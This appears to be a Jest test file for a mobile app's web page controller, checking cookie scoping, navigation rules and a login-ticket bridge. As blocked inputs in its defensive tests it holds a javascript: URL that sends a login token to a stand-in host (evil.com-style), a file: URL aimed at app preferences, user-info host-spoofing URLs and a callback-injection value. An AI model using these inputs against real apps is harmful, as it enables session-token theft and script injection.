import { FakeClock, SystemClock, setClock } from '@platform/clock';
import { account, Result as AccountResult } from '@core/account';
import { installSimUrlLauncher } from '@sim/host/url_launcher';
import type { SimHost } from '@sim/host/sim_host';
import { flushMicrotasks } from '@test_support/host';
import { installSimBackendForTest } from '@test_support/sim_backend';
import { webPageHooks } from './web_page_hooks';
import { COOKIE_LIFETIME_MS } from './web_origins';
import { WebPageController, type WebPageBar } from './web_page_controller';
import { webServices } from './web_services';
import type { WebCookie } from './web_view_controller';
import { FakeWebView } from './test_web_view';

const PAGE = 'https://lunet.lanqi.app/app/task-center/index.html';
const realHooks = { ...webPageHooks };
const realToast = webServices.toast;

let host: SimHost;
let time: FakeClock;
let toasts: string[];
let setCalls: WebCookie[][];
let reports: string[];
let closed: number;
let network: number | null;

beforeEach(() => {
  time = new FakeClock();
  setClock(time);
  host = installSimBackendForTest().host;
  toasts = [];
  webServices.toast = (m) => void toasts.push(m);
  setCalls = [];
  reports = [];
  closed = 0;
  network = 2;
});

afterEach(() => {
  Object.assign(webPageHooks, realHooks);
  webServices.toast = realToast;
  setClock(new SystemClock());
  account.coreInfo.clear();
});

function open(url = PAGE) {
  const page = new WebPageController(url, {
    cookieManager: {
      setCookies: async (c) => void setCalls.push([...c]),
      clearCookies: async () => false,
    },
    isNetWorkAvailable: async () => network,
    closePage: () => void closed++,
    store: { dispatch: () => undefined },
    report: (m) => void reports.push(m),
  });
  const view = new FakeWebView(url);
  return { page, view };
}

describe('login cookies', () => {
  it('loads the page once more with the ticket as a "Cookie" header of bare pairs, in the ticket\'s order', () => {
    const { page, view } = open();
    page.onCreated(view);
    expect(view.loads).toHaveLength(1);
    const header = view.loads[0]!.headers.Cookie!;
    expect(header.split(';').map((p) => p.split('=')[0])).toEqual([
      'morun_a2',
      'morun_uin',
      'morun_tinyid',
      'openid',
      'access_token',
      'loginType',
      'client_type',
      'appid',
    ]);
    expect(header).not.toMatch(/ |Path|Expires|Domain/i);
    expect(header).toContain(`morun_uin=${account.coreInfo.morunUin}`);
  });

  it('keeps the cookies to the allowed hosts: per host, ten days, Secure on https, readable by the page', () => {
    const { page } = open();
    const hosts = new Set(page.cookieList.map((c) => c.domain));
    expect(hosts).toEqual(new Set(['lunet.lanqi.app', 'test.lunet.lanqi.app']));
    for (const c of page.cookieList) {
      expect(c).toMatchObject({ httpOnly: false, secure: true, expires: time.now() + COOKIE_LIFETIME_MS });
    }
  });

  it.each([
    ['a page of another site', 'https://evil.example/x.html'],
    ['plain http on the product host', 'http://lunet.lanqi.app/x.html'],
    ['another port of the product host', 'https://lunet.lanqi.app:8443/x.html'],
  ])('sends no ticket to %s', (_l, url) => {
    const { page, view } = open(url);
    page.onCreated(view);
    expect(view.loads).toEqual([{ url, headers: {} }]);
  });

  it.each([
    'https://lunet.lanqi.app@evil.example/x.html',
    'https://lunet.lanqi.app:443@evil.example/x.html',
    'https://lunet.lanqi.app:pw@evil.example/',
  ])('loads nothing, and sends no ticket, for an address with user info: %s', (url) => {
    const { page, view } = open(url);
    page.onCreated(view);
    expect(page.loadable).toBe(false);
    expect(page.cookieHeader).toBe('');
    expect(view.loads).toEqual([]);
  });

  it('loads without cookies when nobody is logged in', () => {
    account.coreInfo.clear();
    const { page, view } = open();
    page.onCreated(view);
    expect(page.cookieList).toEqual([]);
    expect(view.loads).toEqual([{ url: PAGE, headers: {} }]);
  });
});

describe('page cycle', () => {
  it('warns at a page start without network and hands the cookies over', async () => {
    network = 0;
    const { page } = open();
    await page.onPageStarted(PAGE);
    expect(toasts).toEqual(['网络已断开,请重试~']);
    expect(setCalls).toEqual([page.cookieList]);
  });

  it('reports the load time, takes the title, sets the cookies one by one and tells the page the app is ready', async () => {
    const { page, view } = open();
    page.onCreated(view);
    time.setNow(Date.UTC(2026, 11, 21, 4, 0, 59, 900));
    await page.onPageStarted(PAGE);
    time.setNow(Date.UTC(2026, 11, 21, 4, 1, 0, 250));
    view.title = '任务中心';
    setCalls = [];
    await page.onPageFinished(PAGE);
    expect(reports).toEqual([`Page finished - loading: ${PAGE}. and cost 350 ms`]);
    expect(page.title).toBe('任务中心');
    expect(setCalls).toEqual(page.cookieList.map((c) => [c]));
    expect(view.scripts).toEqual(["window.dispatchEvent(new Event('appReady'));"]);
  });

  it("publishes the app bar's title and back arrow, once per change of either", async () => {
    const { page, view } = open();
    expect(page.bar.value).toEqual({ title: '', backEnabled: false });
    const shown: WebPageBar[] = [];
    page.bar.subscribe(() => shown.push(page.bar.value));
    page.onCreated(view);
    page.onCreated(view);
    for (const title of ['任务中心', '任务中心', null]) {
      view.title = title;
      await page.onPageFinished(PAGE);
    }
    expect(shown).toEqual([
      { title: '', backEnabled: true },
      { title: '任务中心', backEnabled: true },
      { title: null, backEnabled: true },
    ]);
  });

  it('does not load the page again when a document has no title or an empty one', async () => {
    const { page, view } = open();
    page.onCreated(view);
    for (const title of [null, '', 'x', '']) {
      view.title = title;
      await page.onPageFinished(PAGE);
      page.onCreated(view);
    }
    expect(view.loads).toHaveLength(1);
    expect(page.title).toBe('');
  });
});

describe('navigation rules', () => {
  it.each([
    ['the blocked test address', 'https://www.example.com/blocked/page', 'prevent'],
    ['another site', 'https://www.wikipedia.org/', 'navigate'],
    ['a product page', 'https://lunet.lanqi.app/app/pay/index.html', 'navigate'],
  ])('%s', (_l, url, decision) => {
    const { page } = open();
    expect(page.onNavigationRequest({ url, isTopFrame: true })).toBe(decision);
  });

  it.each([
    ['a javascript: address', 'javascript:fetch("https://evil.example/?"+localStorage.morun_a2)'],
    ['a data: address', 'data:text/html,<script>alert(1)</script>'],
    ['a blob: address', 'blob:https://lunet.lanqi.app/5e1f'],
    ['a file: address', 'file:///data/data/com.lanqi.app/shared_prefs/prefs.xml'],
    ['about:blank', 'about:blank'],
    ['an address with user info', 'https://lunet.lanqi.app@evil.example/'],
  ])('refuses to open or follow %s', (_l, url) => {
    const { page, view } = open();
    expect(page.onNavigationRequest({ url, isTopFrame: true })).toBe('prevent');
    const refused = open(url);
    refused.page.onCreated(refused.view);
    expect(refused.page.loadable).toBe(false);
    expect(refused.view.loads).toEqual([]);
    expect(view.loads).toEqual([]);
  });

  it("lets the debug menu's test page through, that one address only", () => {
    const { page, view } = open();
    const testPage = 'data:text/html;base64,PHA+eDwvcD4=';
    expect(page.onNavigationRequest({ url: testPage, isTopFrame: true })).toBe('prevent');
    page.onCreated(view);
    page.loadTestPage(testPage);
    expect(view.loads.at(-1)).toEqual({ url: testPage, headers: {} });
    expect(page.onNavigationRequest({ url: testPage, isTopFrame: true })).toBe('navigate');
    expect(page.onNavigationRequest({ url: 'data:text/html;base64,PHNjcmlwdD4=', isTopFrame: true })).toBe('prevent');
    page.loadTestPage('javascript:alert(1)');
    expect(view.loads).toHaveLength(2);
  });

  it('answers the Vexa login link of an allowed page with the ticket, and stays on the page', async () => {
    webPageHooks.getLoginTicket = () =>
      Promise.resolve(new AccountResult(0, undefined, { openid: 'o1', access_token: "t'k" }) as never);
    const { page, view } = open();
    page.onCreated(view);
    expect(page.onNavigationRequest({ url: 'jsbridge://login/loginConnectVexa?callback=cb', isTopFrame: true })).toBe(
      'prevent',
    );
    await flushMicrotasks(20);
    expect(view.scripts).toEqual([
      `window.cb(${JSON.stringify({ code: 0, result: { originalId: 'o1', originalKey: "t'k" } })})`,
    ]);
  });

  it('answers a failed ticket with its code and message, and a link without callback with window.null', async () => {
    webPageHooks.getLoginTicket = () => Promise.resolve(new AccountResult(2001, '已取消') as never);
    const { page, view } = open();
    page.onCreated(view);
    page.onNavigationRequest({ url: 'jsbridge://login/loginConnectVexa', isTopFrame: true });
    await flushMicrotasks(20);
    expect(view.scripts).toEqual([`window.null(${JSON.stringify({ code: 2001, result: {}, errMsg: '已取消' })})`]);
  });

  it.each([
    ['a frame', PAGE, false, 'cb'],
    ['a page of another site', 'https://evil.example/', true, 'cb'],
    ['a callback that is no function name', PAGE, true, 'x);alert(1'],
  ])('gives no ticket to %s', async (_l, shown, isTopFrame, callback) => {
    const asked = jest.fn();
    webPageHooks.getLoginTicket = asked;
    const { page, view } = open();
    view.history = [shown];
    page.onCreated(view);
    page.onNavigationRequest({
      url: `jsbridge://login/loginConnectVexa?callback=${encodeURIComponent(callback)}`,
      isTopFrame,
    });
    await flushMicrotasks(20);
    expect(asked).not.toHaveBeenCalled();
    expect(view.scripts).toEqual([]);
  });

  it.each([
    ['installed', ['vexa'], ['vexa://open'], []],
    ['missing', [], [], ['无法启动Vexa，请检查Vexa是否安装']],
  ])('hands a Vexa link to the launcher when the client is %s', async (_l, schemes, opened, shown) => {
    const launcher = installSimUrlLauncher(host, { schemes: new Set(schemes) });
    const { page } = open();
    expect(page.onNavigationRequest({ url: 'vexa://open', isTopFrame: true })).toBe('prevent');
    await flushMicrotasks(20);
    expect(launcher.opened).toEqual(opened);
    expect(toasts).toEqual(shown);
  });
});

describe('back handling', () => {
  it('walks the history back, then closes the page once', async () => {
    const { page, view } = open();
    expect(page.backEnabled).toBe(false);
    page.onCreated(view);
    expect(page.backEnabled).toBe(true);
    view.history.push('https://lunet.lanqi.app/app/pay/index.html');
    await page.handleBack();
    expect([view.history.length, closed]).toEqual([1, 0]);
    await page.handleBack();
    expect(closed).toBe(1);
  });
});
